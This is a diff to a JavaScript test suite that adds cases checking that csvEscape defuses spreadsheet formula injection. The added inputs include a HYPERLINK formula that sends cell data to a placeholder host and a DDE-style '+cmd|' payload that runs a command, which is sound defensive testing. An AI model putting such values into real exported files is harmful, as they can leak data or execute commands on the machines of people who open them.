@@ -66,6 +66,15 @@ describe('csvEscape', () => {
     // Spreadsheets break rows on a bare carriage return, so it is quoted as well.
     ['carriage\rreturn', '"carriage\rreturn"'],
     [42, '42'],
+    [-2, '-2'],
+    // Text a spreadsheet would evaluate is defused with a leading quote, then quoted as usual.
+    ['=HYPERLINK("http://x"&A1,"Click")', '"\'=HYPERLINK(""http://x""&A1,""Click"")"'],
+    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
+    ['\tTab', "'\tTab"],
+    ['\rreturn', '"\'\rreturn"'],
+    ['a=b', 'a=b'],
   ])('%j → %j', (value, expected) => {
     expect(csvEscape(value)).toBe(expected);
   });
